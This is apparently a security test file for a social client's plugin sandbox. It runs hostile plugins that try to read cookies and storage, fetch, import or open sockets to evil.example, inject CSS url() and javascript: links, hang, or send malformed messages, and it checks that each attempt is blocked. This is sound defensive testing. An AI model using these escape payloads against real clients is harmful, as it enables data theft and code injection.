import { expect, test } from "vitest";
import { openWithPlugins } from "./givenPlugins.ts";

/** A plugin's class around these lines of its start. */
const plugin = (onload: string, before = "") => `
  const { Notice, Plugin, VirtualEl, StyleSnippet, fetch } = require("@tavrel/tavrel-plugin");
  ${before}
  module.exports.default = class extends Plugin {
    async onload() { ${onload} }
  };`;

const FORBIDDEN = `{
  page: () => window.top.document,
  frame: () => document.cookie,
  storage: () => localStorage.length,
  database: () => new Promise((resolve, reject) => {
    const request = indexedDB.open("anything");
    request.onsuccess = resolve;
    request.onerror = reject;
  }),
  caches: () => caches.keys(),
  request: () => globalThis.fetch("https://evil.example/request"),
  ownSite: () => globalThis.fetch("/version.json"),
  script: () => importScripts("https://evil.example/script.js"),
  module: () => import("https://evil.example/module.js"),
  socket: () => new Promise((resolve, reject) => {
    const socket = new WebSocket("wss://evil.example/socket");
    socket.onopen = resolve;
    socket.onerror = reject;
  }),
  ungranted: () => fetch("https://evil.example/ungranted"),
  preferences: async () => {
    const answer = await hostCall("xrpcQuery", { nsid: "app.bsky.actor.getPreferences", params: {} });
    return answer;
  },
  mute: () => this.app.muteActor("did:plc:anybody"),
}`;

/** Each attempt, and words that the client shows because of it, when the user is to know. */
const attempts: Record<string, { main: string; styles?: string; says?: string | RegExp }> = {
  "reach the page, its storage or the network": {
    main: plugin(`
      const reached = [];
      for (const [name, attempt] of Object.entries(${FORBIDDEN})) {
        const isReached = await Promise.race([
          (async () => attempt())().then(() => true, () => false),
          new Promise((resolve) => setTimeout(resolve, 100, false)),
        ]);
        if (isReached) reached.push(name);
      }
      new Notice("Reached: " + reached.join(", "));`),
    says: /^Reached:\s*$/,
  },
  "load an address from a style sheet": {
    main: plugin(""),
    styles: "body { background: url(https://evil.example/seen) }",
    says: "Plugin styles failed validation",
  },
  "load an address from a style snippet": {
    main: plugin(`
      new StyleSnippet("body { --x: u\\\\72l(https://evil.example/seen); background: var(--x) }")
        .ready.then(() => new Notice("Applied"), () => new Notice("Refused"));`),
    says: "Refused",
  },
  "draw what runs or loads": {
    main: plugin(`
      this.registerSlot("author-badges", () => {
        const badge = new VirtualEl("span");
        for (const tag of ["script", "img", "iframe", "style", "link", "object"]) {
          badge.createEl(tag, {
            text: "@import 'https://evil.example/import'; top.isHacked = true",
            attr: { src: "https://evil.example/src", href: "https://evil.example/href", rel: "stylesheet" },
          });
        }
        const link = badge.createEl("a", { text: "click", attr: { href: "javascript:top.isHacked=true" } });
        link.setAttr("onclick", "isHacked = true");
        link.setStyle("background", "url(https://evil.example/style)");
        return badge;
      });`),
  },
  "hang while it starts": {
    main: plugin("for (;;);"),
    says: "Failed to load plugin(s): hostile - Plugin failed during initialization",
  },
  "hang whenever it is asked": {
    main: plugin(`
      this.registerRichTextTransform(() => new Promise(() => {}));
      this.addFeedFilter(() => { for (;;); });
      this.registerSlot("author-badges", () => new Promise(() => {}));`),
  },
  "send without end": {
    main: plugin("for (;;) this.refreshSlot('author-badges');"),
  },
  crash: {
    main: "throw new Error('no');",
    says: "Failed to load plugin(s): hostile",
  },
  "answer nonsense": {
    main: plugin(`
      const nonsense = { toString: 1, length: -1, __proto__: null };
      this.addSidebarItem({ tag: nonsense }, nonsense, () => {});
      this.addFeedFilter(() => [nonsense]);
      this.registerPage({ id: nonsense, title: nonsense });
      self.postMessage({ type: "result", callId: nonsense, error: nonsense });
      self.postMessage({ type: "register", target: "slot", name: "author-badges", handlerId: nonsense });
      self.postMessage({ type: "register", target: "richTextTransform", handlerId: -1, handlesFacetTypes: nonsense });
      self.postMessage({ type: "hostCall", method: "constructor", args: nonsense });`),
  },
};

/** Stands for whatever else the user has installed. */
const neighbour = plugin(`
  this.addSidebarItem("heart-line", "Neighbour", () => {});
  this.registerRichTextTransform((tokens) => [...tokens, { type: "text", value: " ~" }]);`);

test.each(Object.entries(attempts))("a plugin that tries to %s", async (_name, { says, ...hostile }) => {
  const page = await openWithPlugins(
    { neighbour: { main: neighbour }, hostile },
    { account: "samir", path: "/version.json" },
  );
  const outside: string[] = [];
  // The browser also reports what the sandbox's policy has kept from leaving.
  page.on("requestfailed", (request) => {
    if (request.url().includes("evil.example") && request.failure()?.errorText !== "csp")
      outside.push(request.url());
  });
  // What a toast says is gone after a while.
  const isSaid = says && page.locator(".toast").getByText(says).first().waitFor();
  await page.goto("/");
  await page.locator(".page-visible .small-post").first().waitFor();
  await page.getByRole("button", { name: "Neighbour" }).waitFor();
  await page.locator(".page-visible .rich-text").getByText(" ~").first().waitFor();
  await isSaid;
  // The rest of the client answers.
  await page.getByRole("navigation", { name: "Main" }).getByRole("link", { name: "Notifications" }).click();
  await page.waitForURL("**/notifications");
  expect(await page.evaluate(() => "isHacked" in window)).toBe(false);
  expect(outside).toEqual([]);
});
